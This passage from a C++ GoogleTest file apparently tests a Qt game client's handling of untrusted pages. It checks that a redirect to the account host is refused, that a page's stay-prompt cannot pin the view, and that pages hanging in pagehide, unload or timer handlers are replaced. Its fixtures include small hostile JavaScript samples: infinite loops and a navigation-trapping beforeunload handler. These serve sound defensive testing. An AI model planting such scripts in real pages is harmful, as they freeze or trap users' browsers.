// (with the address it came from as its origin): its beacon then does arrive.
TEST_F(GameView, AGamePageRedirectedToTheAccountServiceNeverRuns) {
    const QByteArray echo = "https://" + server.accountHost().toLatin1() + "/echo";
    server.gamePageRedirect = echo;
    const int loadsBefore = loadsEnded;

    portal::startLogin(*ui, state, *services);

    ASSERT_TRUE(state.loggedIn);
    EXPECT_EQ(ui->entries("message"),
              QStringList{QStringLiteral("message 游戏页面被转到游戏门户以外的地址，已拒绝。")});
    EXPECT_TRUE(ui->entries("page").isEmpty());
    // The double sent the redirect; the client never asked for the page behind it.
    EXPECT_EQ(server.redirectsServed, 1);
    EXPECT_EQ(server.echoesServed, 0);

    const QByteArray echoPage = http->fetchPage(echo);
    ASSERT_TRUE(echoPage.contains("/beacon/echo"));
    page->showSavedPage(echoPage, QUrl(QString::fromLatin1(echo)),
                        QDir(tmp.path()).filePath("control.htm"));
    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/beacon/echo").isEmpty(); }, 30000));
    EXPECT_EQ(view.title(), QStringLiteral("echo ran"));
    // Only the control's page ever ran: one beacon, one load.
    EXPECT_EQ(server.portalRequestsTo("/beacon/echo").size(), 1);
    EXPECT_EQ(server.echoesServed, 1);
    EXPECT_TRUE(waitFor([&] { return loadsEnded == loadsBefore + 1; }, 30000));
    EXPECT_EQ(loadsEnded, loadsBefore + 1);
}

// A page that asks the user to stay when it is left, and has been clicked (the
// engine only asks for a page the user has touched), cannot keep the view: the next
// login shows the next page. Its prompt is armed: the page's own way out is held.
TEST_F(GameView, APageThatAsksToStayIsReplacedByTheNextLogin) {
    showHtml(
        "<html><head><title>pinned</title></head>"
        "<body style=\"margin:0;height:100vh\" onmousedown=\"document.title='clicked'\">"
        "<script>addEventListener('beforeunload', e => {"
        " e.preventDefault(); e.returnValue = 'stay'; });</script>pinned</body></html>");
    ASSERT_TRUE(clickUntilTitle(QStringLiteral("clicked"))) << view.title().toStdString();

    page->runJavaScript(QStringLiteral("location.href = '/game/elsewhere';"));
    ASSERT_TRUE(waitFor([&] { return page->confirmAnswers.contains(false); }, 15000));
    EXPECT_TRUE(server.portalRequestsTo("/game/elsewhere").isEmpty());

    server.gamePage = "<html><head><title>next page</title></head><body>next</body></html>";
    loaded = false;
    enter();
    EXPECT_TRUE(waitFor([&] { return view.title() == QStringLiteral("next page"); }, 30000))
        << view.title().toStdString();
    EXPECT_EQ(pageLocation(), secondEntryUrl());
    // The pinned page did ask, and was left all the same.
    EXPECT_TRUE(page->confirmAnswers.contains(true));
}

// A page whose script never returns, once the user has clicked in it: in its
// pagehide or unload handler, or on a timer. The next page the program shows is
// shown all the same, in a fresh renderer, and the page says that it ended the old
// one.
struct HangCase {
    const char* name;
    const char* script;
};

class HangingPage : public GameView, public testing::WithParamInterface<HangCase> {};

TEST_P(HangingPage, CannotKeepTheView) {
    showHtml(QByteArray("<html><head><title>hangs</title></head>"
                        "<body style=\"margin:0;height:100vh\">hangs<script>") +
             GetParam().script + "</script></body></html>");
    ASSERT_TRUE(clickUntilTitle(QStringLiteral("clicked"))) << view.title().toStdString();
    int ended = 0;
    QObject::connect(page, &net::UntrustedPage::unresponsivePageEnded, [&] { ++ended; });
    const qint64 oldRenderer = page->renderProcessPid();

    loaded = false;
    page->showSavedPage("<html><head><title>next page</title></head><body>next</body></html>",
                        QUrl(portalUrl("/")), QDir(tmp.path()).filePath("unused.htm"));
    EXPECT_TRUE(waitFor([&] { return view.title() == QStringLiteral("next page"); }, 30000))
        << view.title().toStdString();
    EXPECT_EQ(ended, 1);
    EXPECT_NE(page->renderProcessPid(), oldRenderer);
    EXPECT_EQ(pageLocation(), QUrl(portalUrl("/")));
}

INSTANTIATE_TEST_SUITE_P(
    Ways, HangingPage,
    testing::Values(HangCase{"Pagehide",
                             "onmousedown = () => { document.title = 'clicked'; };"
                             "addEventListener('pagehide', () => { for (;;) {} });"},
                    HangCase{"Unload",
                             "onmousedown = () => { document.title = 'clicked'; };"
                             "addEventListener('unload', () => { for (;;) {} });"},
                    // The title comes from the timer itself, right before the loop: seen,
                    // the page is truly busy (a title set at the click could be seen
                    // before the timer ran, and the page replaced before it ever hung).
                    HangCase{"Timer",
                             "onmousedown = () => setTimeout(() => {"
                             " document.title = 'clicked'; for (;;) {} }, 0);"}),
    [](const auto& info) { return std::string(info.param.name); });

}  // namespace
